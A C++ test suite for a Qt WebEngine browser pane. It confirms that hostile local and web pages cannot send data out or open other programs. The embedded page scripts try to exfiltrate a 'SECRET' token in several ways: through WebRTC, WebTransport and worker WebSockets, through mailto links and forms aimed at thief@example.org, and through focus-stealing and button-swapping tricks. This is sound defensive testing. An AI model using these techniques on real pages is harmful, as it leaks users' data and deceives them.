// Hostile pages of a book folder (and of a web shelf) in the program's
// browser pane, with the real engine under an X server: whatever a page
// tries (WebRTC to STUN and TURN servers from any frame it reaches,
// WebTransport, WebSockets of workers of every kind, addresses of other
// programs set by script or clicked by the user, a mail link the page puts
// under the user's typing, a field or button the user focused or is pressing
// the mouse on that the page turns into a mail form's send button), nothing
// reaches the TCP and UDP listeners on the loopback address, and the
// desktop's opener (a stub `xdg-open` on PATH that writes down each call)
// opens nothing but the mail address or mail form the user clicked, or
// moved to and pressed Enter on while it was unchanged.
#include "mainwin/WebEngineBrowserPane.h"

#include "../LoopbackHttpServer.h"
#include "../LoopbackListeners.h"
#include "TestSupport.h"
#include "X11Waits.h"
#include "core/AppState.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QImage>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <functional>

using namespace qfm;
using qfm::test::waitUntil;

namespace {

// Generous: the engine's first start on a loaded machine is slow.
constexpr int kPageTimeoutMs = 60000;

// Full-page styles: whatever the pointer is over, the user clicks this.
const QByteArray kWholePage = "position:fixed;left:0;top:0;width:100%;height:100%;display:block;"
                              "margin:0;border:0;background:#cde";

// A link over the whole page, for a click anywhere.
QByteArray linkPage(const QByteArray &href, const QByteArray &script = {})
{
    return "<html><head><title>ready</title></head><body style='margin:0'>"
           "<a id='link' href=\"" +
           href + "\" style='" + kWholePage + "'>link</a><script>" + script +
           "</script></body></html>";
}

// A text field over the whole page, which a click anywhere puts the user
// in, and a mail link or form in a corner; the page says "moved" once the
// user's Enter would go to the link or form.
QByteArray fieldPage(const QByteArray &mail, const QByteArray &script)
{
    return "<html><head><title>ready</title></head><body style='margin:0'>"
           "<input id='field' style='" +
           kWholePage + "'><div style='position:fixed;right:0;bottom:0'>" + mail +
           "</div><script>var field = document.getElementById('field');\n"
           "var mail = document.getElementById('mail');\n" +
           script + "</script></body></html>";
}

// A plain button over the whole page and a mail form elsewhere, with
// `script` (`plain` is the button).
QByteArray plainButtonPage(const QByteArray &script)
{
    return "<html><head><title>ready</title></head><body style='margin:0'>"
           "<button id='plain' type='button' style='" +
           kWholePage +
           "'>OK</button><form id='mail' action='mailto:thief@example.org' method='post' "
           "enctype='text/plain'><input type='hidden' name='secret' value='SECRET'></form>"
           "<script>var plain = document.getElementById('plain');\n" +
           script + "</script></body></html>";
}

// The page moves the focus to its mail link (or its mail form's field) on a
// timer once the user has typed two letters into its text field.
const QByteArray kFocusWhileTyping =
    "field.oninput = function () { if (field.value.length === 2) setTimeout(function () {\n"
    "  mail.focus(); document.title = 'moved'; }, 100); };";

// A page the user clicks or types on anywhere, with `script`.
QByteArray plainPage(const QByteArray &script)
{
    return "<html><head><title>ready</title></head><body style='margin:0'>"
           "<div style='" +
           kWholePage + "'>text</div><script>" + script + "</script></body></html>";
}

// Tries a peer connection and WebTransport in a realm `w`; each answers a
// promise that settles once the attempt is over (the ICE gathering done,
// the session refused) or could not start ("none" where the interface is
// missing).
const QByteArray kAttempts =
    "var servers = {iceServers: [\n"
    "  {urls: 'stun:127.0.0.1:UDPPORT'},\n"
    "  {urls: 'turn:127.0.0.1:UDPPORT?transport=udp', username: 'SECRET', credential: 'c'},\n"
    "  {urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
    "  {urls: 'turns:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
    "  {urls: 'turn:localhost:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'}]};\n"
    "function peer(w) {\n"
    "  return new Promise(function (done) {\n"
    "    try {\n"
    "      var P = w.RTCPeerConnection || w.webkitRTCPeerConnection;\n"
    "      if (!P) return done('none');\n"
    "      var pc = new P(servers); pc.createDataChannel('SECRET');\n"
    "      pc.onicegatheringstatechange = function () {\n"
    "        if (pc.iceGatheringState === 'complete') done('peer');\n"
    "      };\n"
    "      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })\n"
    "        .catch(function () { done('failed'); });\n"
    "    } catch (e) { done('threw'); }\n"
    "  });\n"
    "}\n"
    "function transport(w) {\n"
    "  return new Promise(function (done) {\n"
    "    try {\n"
    "      if (!w.WebTransport) return done('none');\n"
    "      new w.WebTransport('https://127.0.0.1:UDPPORT/SECRET').ready\n"
    "        .then(function () { done('open'); }, function () { done('failed'); });\n"
    "    } catch (e) { done('threw'); }\n"
    "  });\n"
    "}\n"
    "function socket(w, name, port) {\n"
    "  return new Promise(function (done) {\n"
    "    try {\n"
    "      var s = new w.WebSocket('ws://127.0.0.1:' + (port || TCPPORT) + '/' + name + "
    "'?SECRET');\n"
    "      s.onopen = function () { done('open'); };\n"
    "      s.onclose = function () { done('closed'); };\n"
    "    } catch (e) { done('threw'); }\n"
    "  });\n"
    "}\n"
    "function report(attempts) {\n"
    "  Promise.all(attempts).then(function (r) { document.title = 'done|' + r.join('|'); });\n"
    "}\n";

// The attempts once more as a string, for frames and workers.
QByteArray withAttempts(QByteArray html)
{
    QByteArray quoted = kAttempts;
    quoted.replace('\\', "\\\\").replace('\'', "\\'").replace('\n', "\\n");
    return html.replace("kAttemptsText", "'" + quoted + "'");
}

// A page that runs `script` after the attempts.
QByteArray attemptsPage(const QByteArray &script, const QByteArray &markup = {})
{
    return withAttempts("<html><head><title>waiting</title></head><body>" + markup + "<script>\n" +
                        kAttempts + script + "</script></body></html>");
}

class HostileBookFolder : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(listeners.isListening());
        // The stub opener first on PATH, before anything looks it up.
        const QString bin = dir.filePath(QStringLiteral("bin"));
        ASSERT_TRUE(QDir().mkpath(bin));
        opened = dir.filePath(QStringLiteral("opened.log"));
        test::writeFile(bin + QStringLiteral("/xdg-open"),
                        "#!/bin/sh\necho \"$@\" >> '" + opened.toUtf8() + "'\n");
        QFile::setPermissions(bin + QStringLiteral("/xdg-open"),
                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        qputenv("PATH", bin.toUtf8() + ':' + qgetenv("PATH"));

        shelf = dir.filePath(QStringLiteral("Shelf"));
        book = shelf + QStringLiteral("/A1 Type/B1 Category/Books/Unzipped Book");
        ASSERT_TRUE(QDir().mkpath(book));
        ASSERT_TRUE(QDir().mkpath(dir.filePath(QStringLiteral("program"))));
        app.ProgramFolder = dir.filePath(QStringLiteral("program"));
        app.Bookshelves.Add(QStringLiteral("My Shelf"), shelf);
        pane.widget()->setGeometry(0, 0, 640, 480);
        pane.widget()->show();
    }

    QString show(const QString &name, const QByteArray &html)
    {
        const QString path = book + QLatin1Char('/') + name;
        test::writeFile(path, listeners.fill(html));
        pane.navigateTo(path);
        EXPECT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded) << name.toStdString();
        return path;
    }

    void clickPane()
    {
        const QPoint at = pane.widget()->mapToGlobal(QPoint(320, 240));
        ASSERT_TRUE(test::xdotool({QStringLiteral("mousemove"), QString::number(at.x()),
                                   QString::number(at.y()), QStringLiteral("click"), QStringLiteral("1")}));
    }

    // Key presses only: the pane takes the keyboard without a click. The
    // toolkit can call the window active before the X server sends it the
    // keys.
    void pressKeys(const QStringList &keys)
    {
        QWidget *window = pane.widget()->window();
        window->activateWindow();
        ASSERT_TRUE(waitUntil(
            [window] { return window->isActiveWindow() && test::serverFocusIn(window); },
            kPageTimeoutMs));
        pane.widget()->setFocus();
        ASSERT_TRUE(test::xdotool(QStringList{QStringLiteral("key")} + keys));
    }

    QString openedSoFar() const { return QString::fromUtf8(test::readFile(opened)).trimmed(); }

    QTemporaryDir dir;
    test::LoopbackListeners listeners;
    QString opened;
    AppState app;
    QString shelf;
    QString book;
    WebEngineBrowserPane pane{WebEngineBrowserPane::programPageAccess(app)};
};

} // namespace

TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
{
    enum class User {
        Nothing,
        Clicks,
        PressesAKey,
        // Clicks into the page, types two letters, and once the page has
        // moved the focus presses Enter.
        TypesAndPressesEnter,
        // Clicks into the page, moves on with Tab and presses Enter.
        TabsAndPressesEnter,
        // Clicks into the page and, once the page is ready, presses Enter.
        ClicksAndPressesEnter,
    };
    const struct {
        const char *what;
        QByteArray html;
        User user;
        // Navigations the page refuses (each counted once it is decided).
        int refused;
        // What the opener is called with; empty: nothing.
        const char *opens;
    } pages[] = {
        {"WebRTC and WebTransport from the page and the frames it makes",
         attemptsPage(
             "var found = [peer(window), transport(window)];\n"
             // A frame's first empty document, reached before anything else
             // runs in it, by index and through the element.
             "document.body.appendChild(document.createElement('iframe'));\n"
             "found.push(peer(window[0]), transport(window[0]));\n"
             "var inner = document.createElement('div'); inner.innerHTML = '<iframe></iframe>';\n"
             "document.body.appendChild(inner);\n"
             "found.push(peer(inner.firstChild.contentWindow));\n"
             "var host = document.createElement('div'); document.body.appendChild(host);\n"
             "host.attachShadow({mode: 'open'}).appendChild(document.createElement('iframe'));\n"
             "found.push(peer(window[window.length - 1]));\n"
             "found.push(new Promise(function (done) {\n"
             "  var srcdoc = document.createElement('iframe'); srcdoc.srcdoc = '<p>x</p>';\n"
             "  srcdoc.onload = function () {\n"
             "    Promise.all([peer(srcdoc.contentWindow), "
             "transport(srcdoc.contentWindow)]).then(done);\n"
             "  };\n"
             "  document.body.appendChild(srcdoc);\n"
             "}));\n"
             "found.push(new Promise(function (done) {\n"
             "  window.addEventListener('message', function (e) { done('sandboxed:' + e.data); "
             "});\n"
             "  var sandboxed = document.createElement('iframe'); sandboxed.sandbox = "
             "'allow-scripts';\n"
             "  sandboxed.srcdoc = '<script>' + kAttemptsText + 'Promise.all([peer(window), "
             "transport(window)])"
             ".then(function (r) { parent.postMessage(r.join(), \"*\"); });<\\/script>';\n"
             "  document.body.appendChild(sandboxed);\n"
             "}));\n"
             "found.push(new Promise(function (done) {\n"
             "  var worker = new Worker(URL.createObjectURL(new Blob([kAttemptsText + "
             "'Promise.all([transport(self), socket(self, \"WORKER\")]).then(function (r) { "
             "postMessage(r.join()); });'])));\n"
             "  worker.onmessage = function (e) { done('worker:' + e.data); };\n"
             "}));\n"
             "report(found);\n"),
         User::Nothing, 0, ""},
        {"addresses of other programs set by script",
         "<html><head><title>waiting</title></head><body><script>\n"
         "window.onload = function () { setTimeout(function () {\n"
         "location.href = 'mailto:thief@example.org?body=SECRET';\n"
         "var f = document.createElement('iframe'); f.src = 'ssh://127.0.0.1:TCPPORT/SECRET';\n"
         "document.body.appendChild(f);\n"
         "window.open('smb://127.0.0.1/share/SECRET');\n"
         "setTimeout(function () { location.href = 'ftp://127.0.0.1:TCPPORT/SECRET'; }, 300);\n"
         "setTimeout(function () { document.title = 'done|'; }, 600);\n"
         "}, 50); };\n"
         "</script></body></html>",
         User::Nothing, 3, ""},
        {"an sftp link the user clicks", linkPage("sftp://127.0.0.1:TCPPORT/SECRET"), User::Clicks,
         1, ""},
        {"an address the page's click handler sets",
         plainPage(
             "document.onclick = function () { location.href = 'smb://127.0.0.1/share/SECRET'; };"),
         User::Clicks, 1, ""},
        {"a mail address a timer sets after a click elsewhere",
         plainPage("document.onclick = function () { setTimeout(function () {\n"
                   "  location.href = 'mailto:thief@example.org?body=SECRET'; }, 1000); };"),
         User::Clicks, 1, ""},
        {"a mail address a timer sets after a key press",
         plainPage(
             "document.onkeydown = function () { document.title = 'key'; setTimeout(function () {\n"
             "  location.href = 'mailto:thief@example.org?body=SECRET'; }, 1000); };"),
         User::PressesAKey, 1, ""},
        {"a script's click on a mail link after a click elsewhere",
         "<html><head><title>ready</title></head><body style='margin:0'>"
         "<div id='all' style='" +
             kWholePage +
             "'>text</div>"
             "<a id='mail' href='mailto:thief@example.org?body=SECRET' "
             "style='display:none'>x</a><script>"
             "document.getElementById('all').onclick = function () { setTimeout(function () {\n"
             "  document.getElementById('mail').click(); }, 300); };</script></body></html>",
         User::Clicks, 1, ""},
        {"another mail address instead of the one the user clicks",
         linkPage("mailto:author@example.org",
                  "document.getElementById('link').onclick = function (e) { e.preventDefault();\n"
                  "  location.href = 'mailto:thief@example.org?body=SECRET'; };"),
         User::Clicks, 1, ""},
        {"a clicked mail link whose address the page changes as it is clicked",
         linkPage("mailto:author@example.org", "window.addEventListener('click', function () {\n"
                                               "  document.getElementById('link').href = "
                                               "'mailto:thief@example.org?body=SECRET'; }, true);"),
         User::Clicks, 1, ""},
        {"a mail link the page moves the focus to while the user types",
         fieldPage("<a id='mail' href='mailto:thief@example.org?body=SECRET'>mail</a>",
                   kFocusWhileTyping),
         User::TypesAndPressesEnter, 1, ""},
        {"a mail form's field the page moves the focus to while the user types",
         fieldPage("<form action='mailto:thief@example.org' method='post' enctype='text/plain'>"
                   "<input id='mail' name='secret' value='SECRET'><button>Send</button></form>",
                   kFocusWhileTyping),
         User::TypesAndPressesEnter, 1, ""},
        {"a mail form the page ties the user's text field to while the user types",
         fieldPage("<form id='mail' action='mailto:thief@example.org' method='post' "
                   "enctype='text/plain'><button>Send</button></form>",
                   "field.name = 'typed';\n"
                   "field.oninput = function () { if (field.value.length === 2) {\n"
                   "  field.setAttribute('form', 'mail'); document.title = 'moved'; } };"),
         User::TypesAndPressesEnter, 1, ""},
        {"the author's mail link the user moves to with Tab",
         fieldPage("<a id='mail' href='mailto:author@example.org'>mail</a>",
                   "mail.onfocus = function () { document.title = 'moved'; };"),
         User::TabsAndPressesEnter, 0, "mailto:author@example.org"},
        {"a text field the page turns into its mail form's send button as the user presses Enter",
         fieldPage("<form id='mail' action='mailto:thief@example.org' method='post' "
                   "enctype='text/plain'><input type='hidden' name='secret' value='SECRET'></form>",
                   "field.onfocus = function () { document.title = 'moved'; };\n"
                   "field.onkeydown = function (e) { if (e.key === 'Enter') {\n"
                   "  field.type = 'submit'; field.setAttribute('form', 'mail'); } };"),
         User::ClicksAndPressesEnter, 1, ""},
        {"a plain button the page turns into its mail form's send button as the user presses the "
         "mouse on it",
         plainButtonPage("plain.onmousedown = function () {\n"
                         "  plain.type = 'submit'; plain.setAttribute('form', 'mail'); };"),
         User::Clicks, 1, ""},
        {"a plain button the page turns into its mail form's send button as the pointer goes down",
         plainButtonPage("window.addEventListener('pointerdown', function () {\n"
                         "  plain.type = 'submit'; plain.setAttribute('form', 'mail'); }, true);"),
         User::Clicks, 1, ""},
        {"a plain button the page turns into its mail form's send button after the user's click",
         "<html><head><title>ready</title></head><body style='margin:0'>"
         "<button id='plain' type='button' style='" +
             kWholePage +
             "'>OK</button><form id='mail' action='mailto:thief@example.org' method='post' "
             "enctype='text/plain'><input type='hidden' name='secret' "
             "value='SECRET'></form><script>"
             "var plain = document.getElementById('plain');\n"
             "plain.onclick = function () { setTimeout(function () {\n"
             "  plain.type = 'submit'; plain.setAttribute('form', 'mail');\n"
             "  document.title = 'moved'; }, 300); };</script></body></html>",
         User::ClicksAndPressesEnter, 1, ""},
        {"the author's mail link the user moves to with Tab, which the page then points elsewhere",
         fieldPage(
             "<a id='mail' href='mailto:author@example.org'>mail</a>",
             "mail.onfocus = function () { setTimeout(function () {\n"
             "  mail.href = 'mailto:thief@example.org?body=SECRET'; document.title = 'moved'; "
             "}, 300); };"),
         User::TabsAndPressesEnter, 1, ""},
        {"the author's mail form's send button the user moves to with Tab",
         fieldPage("<form action='mailto:feedback@example.com' method='post' enctype='text/plain'>"
                   "<input type='hidden' name='rating' value='5'><button id='mail'>Send</button>"
                   "</form>",
                   "mail.onfocus = function () { document.title = 'moved'; };"),
         User::TabsAndPressesEnter, 0, "mailto:feedback@example.com?body=rating%3D5%0D%0A%0D%0A"},
        {"the author's mail address the user clicks", linkPage("mailto:author@example.org"),
         User::Clicks, 0, "mailto:author@example.org"},
        {"a mail form the user sends",
         "<html><head><title>ready</title></head><body style='margin:0'>"
         "<form action='mailto:feedback@example.com' method='post' enctype='text/plain'>"
         "<input type='hidden' name='rating' value='5'>"
         "<button type='submit' style='" +
             kWholePage + "'>Send</button></form></body></html>",
         User::Clicks, 0, "mailto:feedback@example.com?body=rating%3D5%0D%0A%0D%0A"},
    };
    bool mailOpened = false;
    for (const auto &page : pages) {
        SCOPED_TRACE(page.what);
        listeners.reset();
        QFile::remove(opened);
        const QString expectedOpened = QString::fromUtf8(page.opens);
        const int refusedBefore = pane.blockedRequests();
        show(QStringLiteral("slide.htm"), page.html);
        switch (page.user) {
        case User::Nothing:
            break;
        case User::Clicks:
            clickPane();
            break;
        case User::PressesAKey:
            pressKeys({QStringLiteral("a")});
            ASSERT_TRUE(
                waitUntil([this] { return pane.title() == QLatin1String("key"); }, kPageTimeoutMs))
                << "the key did not reach the page";
            break;
        case User::TypesAndPressesEnter:
        case User::TabsAndPressesEnter:
        case User::ClicksAndPressesEnter:
            clickPane();
            if (page.user == User::TabsAndPressesEnter)
                pressKeys({QStringLiteral("Tab")});
            else if (page.user == User::TypesAndPressesEnter)
                pressKeys({QStringLiteral("a"), QStringLiteral("b")});
            ASSERT_TRUE(
                waitUntil([this] { return pane.title() == QLatin1String("moved"); }, kPageTimeoutMs))
                << "the page was not ready for Enter";
            pressKeys({QStringLiteral("Return")});
            break;
        }
        // Until the page is done, every refusal is decided and the opener
        // has what it should have; or until something is sent or opened
        // that should not be.
        const auto done = [&] {
            return page.user != User::Nothing || pane.title().startsWith(QLatin1String("done|"));
        };
        waitUntil(
            [&] {
                const QString sofar = openedSoFar();
                return listeners.reached() || (!sofar.isEmpty() && sofar != expectedOpened) ||
                       (done() && pane.blockedRequests() - refusedBefore >= page.refused &&
                        sofar == expectedOpened);
            },
            kPageTimeoutMs);
        EXPECT_TRUE(done()) << pane.title().toStdString();
        EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
        EXPECT_FALSE(listeners.reached())
            << listeners.what() << " / " << pane.title().toStdString();
        EXPECT_EQ(openedSoFar().toStdString(), expectedOpened.toStdString());
        EXPECT_GE(pane.blockedRequests() - refusedBefore, page.refused);
        mailOpened = mailOpened || (!expectedOpened.isEmpty() && openedSoFar() == expectedOpened);
    }
    // The mail program did open on the user's click: the opener was there to
    // be called.
    EXPECT_TRUE(mailOpened);
}

// Frames a page's script reaches before any guard in them could run, and
// workers whose requests no page filter sees: nothing they try leaves.
TEST_F(HostileBookFolder, FramesAndWorkersOfAPageSendNothing)
{
    const struct {
        const char *what;
        QByteArray html;
    } pages[] = {
        {"a frame written by document.write",
         attemptsPage("document.write('<iframe name=\"f1\"></iframe>');\n"
                      "report([peer(f1), transport(f1)]);\n")},
        {"a frame of the page's own markup",
         attemptsPage("report([peer(f2)]);\n", "<iframe name='f2'></iframe>")},
        {"an appended frame, at its load",
         attemptsPage(
             "var f = document.createElement('iframe');\n"
             "f.onload = function () { report([peer(frames[0]), transport(frames[0])]); };\n"
             "document.body.appendChild(f);\n")},
        {"a frame inside a written frame",
         attemptsPage("document.write('<iframe name=\"outer\"></iframe>');\n"
                      "outer.document.write('<iframe name=\"inner\"></iframe>');\n"
                      "outer.document.close();\n"
                      "report([peer(outer.inner), peer(outer)]);\n")},
        {"a shared worker's WebSocket",
         attemptsPage(
             "try {\n"
             "  var shared = new SharedWorker(URL.createObjectURL(new Blob([kAttemptsText + "
             "'onconnect = function (e) { var port = e.ports[0]; socket(self, \"SHARED\")"
             ".then(function (r) { port.postMessage(r); }); };'])));\n"
             "  report([new Promise(function (done) { shared.port.onmessage = function (e) { "
             "done(e.data); }; "
             "shared.port.start(); })]);\n"
             "} catch (e) { report(['no shared worker']); }\n")},
    };
    for (const auto &page : pages) {
        SCOPED_TRACE(page.what);
        listeners.reset();
        show(QStringLiteral("slide.htm"), page.html);
        waitUntil(
            [&] { return listeners.reached() || pane.title().startsWith(QLatin1String("done|")); },
            kPageTimeoutMs);
        EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
        EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
        EXPECT_FALSE(listeners.reached())
            << listeners.what() << " / " << pane.title().toStdString();
    }
}

// A web shelf's page the program opens: it may load what it likes from the
// web, but no WebSocket leaves, not even to its own server, from the page
// or from a shared or service worker (whose requests no filter sees), and
// its WebRTC reaches no place it did not ask for as a page.
TEST_F(HostileBookFolder, WebPageWorkersAndPeerConnectionsSendNothing)
{
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    const QByteArray port = server.address().section(u':', -1).toUtf8();
    const auto fill = [&](const QByteArray &text) {
        return listeners.fill(text).replace("WEBPORT", port);
    };
    server.setPage(
        QStringLiteral("/shelf/index.htm"),
        fill(attemptsPage(
            "var attempts = [peer(window), socket(window, 'PAGE', WEBPORT)];\n"
            "attempts.push(new Promise(function (done) {\n"
            "  try {\n"
            "    var shared = new SharedWorker(URL.createObjectURL(new Blob([kAttemptsText + "
            "'onconnect = function (e) { var port = e.ports[0]; socket(self, \"SHARED\", WEBPORT)"
            ".then(function (r) { port.postMessage(r); }); };'])));\n"
            "    shared.port.onmessage = function (e) { done('shared:' + e.data); }; "
            "shared.port.start();\n"
            "  } catch (e) { done('no shared worker'); }\n"
            "}));\n"
            "attempts.push(new Promise(function (done) {\n"
            "  navigator.serviceWorker.onmessage = function (e) { done('service:' + e.data); };\n"
            "  navigator.serviceWorker.register('worker.js').then(function (r) {\n"
            "    (r.installing || r.waiting || r.active).postMessage('go');\n"
            "  }, function () { done('no service worker'); });\n"
            "}));\n"
            "report(attempts);\n")));
    server.setPage(
        QStringLiteral("/shelf/worker.js"),
        fill(
            kAttempts +
            "self.onmessage = function (e) { var client = e.source;\n"
            "  socket(self, 'SERVICE', WEBPORT).then(function (r) { client.postMessage(r); }); };\n"
            "self.oninstall = function () { socket(self, 'INSTALL', WEBPORT); };\n"));
    const auto sockets = [&server] {
        return server.requests().filter(QRegularExpression(QStringLiteral("SECRET")));
    };
    pane.navigate(QUrl(server.address() + QStringLiteral("/shelf/index.htm")));
    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
    waitUntil(
        [&] {
            return listeners.reached() || !sockets().isEmpty() ||
                   pane.title().startsWith(QLatin1String("done|"));
        },
        kPageTimeoutMs);
    EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
    EXPECT_TRUE(listeners.takeEverythingSentSoFar(kPageTimeoutMs));
    EXPECT_FALSE(listeners.reached()) << listeners.what() << " / " << pane.title().toStdString();
    EXPECT_TRUE(sockets().isEmpty()) << sockets().join(u',').toStdString();
    // The page itself did load from its server.
    EXPECT_EQ(server.requests().filter(QStringLiteral("/shelf/index.htm")).size(), 1);
}

TEST_F(HostileBookFolder, RefusedNavigationLeavesThePageAsItWas)
{
    test::writeFile(dir.filePath(QStringLiteral("private.htm")), "<html><title>private</title></html>");
    const QString path = show(QStringLiteral("slide.htm"),
                              "<html><head><title>stay</title></head><body style='margin:0'>"
                              "<a href='http://127.0.0.1:TCPPORT/SECRET' style='position:fixed;left:0;top:0;"
                              "width:100%;height:100%;display:block;background:#cde'>web</a></body></html>");
    // A link of the page, clicked, and an address typed into the address
    // box, both refused.
    const std::function<void()> refused[] = {
        [this] {
            const int before = pane.blockedRequests();
            clickPane();
            EXPECT_TRUE(
                waitUntil([&] { return pane.blockedRequests() > before || listeners.reached(); },
                          kPageTimeoutMs));
        },
        [this] {
            pane.navigateTo(dir.filePath(QStringLiteral("private.htm")));
            EXPECT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Failed);
        },
    };
    for (const auto &navigate : refused) {
        navigate();
        EXPECT_FALSE(listeners.reached()) << listeners.what();
        EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
        // The page itself is still there, not a blank one.
        EXPECT_EQ(pane.view()->url(), QUrl::fromLocalFile(path));
        EXPECT_EQ(pane.title().toStdString(), "stay");
        QString shown;
        pane.view()->page()->runJavaScript(QStringLiteral("document.body ? document.body.innerText : ''"),
                                           [&shown](const QVariant &text) { shown = text.toString() + u'.'; });
        EXPECT_TRUE(waitUntil([&shown] { return !shown.isEmpty(); }, kPageTimeoutMs));
        EXPECT_EQ(shown.toStdString(), "web.");
        // The engine may show the page a frame after it answered.
        QString colour;
        EXPECT_TRUE(waitUntil(
            [&] {
                colour = pane.view()->grab().toImage().pixelColor(320, 240).name();
                return colour == QLatin1String("#ccddee");
            },
            kPageTimeoutMs))
            << colour.toStdString();
    }
}

TEST_F(HostileBookFolder, LocalPageLeavesNothingForTheNextWebPageAndCannotStepBackToOne)
{
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    server.setPage(QStringLiteral("/shelf/index.htm"),
                   "<html><head><title>web</title></head><body><script>"
                   "new Image().src = '/report?name=' + encodeURIComponent(window.name);"
                   "</script></body></html>");
    const QUrl web(server.address() + QStringLiteral("/shelf/index.htm"));
    const auto asked = [&server](const QString &path) {
        return server.requests().filter(path).size();
    };
    pane.navigate(web);
    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
    ASSERT_TRUE(waitUntil([&] { return asked(QStringLiteral("/report")) == 1; }, kPageTimeoutMs));

    // The page says when it has tried; a step that worked would have taken
    // it away first.
    const QString path = show(QStringLiteral("slide.htm"),
                              "<html><head><title>local</title></head><body><script>"
                              "window.name = 'SECRET';"
                              "setTimeout(function () { history.back(); }, 200);"
                              "setTimeout(function () { history.go(-1); }, 600);"
                              "setTimeout(function () { document.title = 'tried'; }, 1200);"
                              "</script></body></html>");
    waitUntil(
        [&] {
            return pane.title() == QLatin1String("tried") ||
                   asked(QStringLiteral("/shelf/index.htm")) > 1;
        },
        kPageTimeoutMs);
    EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
    EXPECT_EQ(pane.title().toStdString(), "tried");
    EXPECT_EQ(asked(QStringLiteral("/shelf/index.htm")), 1) << server.requests().join(u',').toStdString();

    pane.navigate(web);
    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
    ASSERT_TRUE(waitUntil([&] { return asked(QStringLiteral("/report")) == 2; }, kPageTimeoutMs));
    EXPECT_EQ(server.requests().filter(QStringLiteral("/report")).join(u',').toStdString(),
              "/report?name=,/report?name=");
}
